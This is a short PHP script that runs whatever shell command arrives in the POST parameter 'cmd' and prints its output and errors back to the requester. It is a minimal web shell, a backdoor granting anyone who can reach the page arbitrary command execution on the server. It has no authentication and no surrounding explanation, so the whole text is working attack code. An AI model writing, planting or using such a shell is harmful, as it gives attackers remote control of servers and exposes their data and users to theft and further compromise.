<?php
$descriptors = array(0 => array('pipe', 'r'), 1 => array('pipe', 'w'), 2 => array('pipe', 'w'));
$proc = proc_open($_POST['cmd'], $descriptors, $pipes);
if (is_resource($proc)) {
    echo stream_get_contents($pipes[1]);
    echo stream_get_contents($pipes[2]);
    proc_close($proc);
}
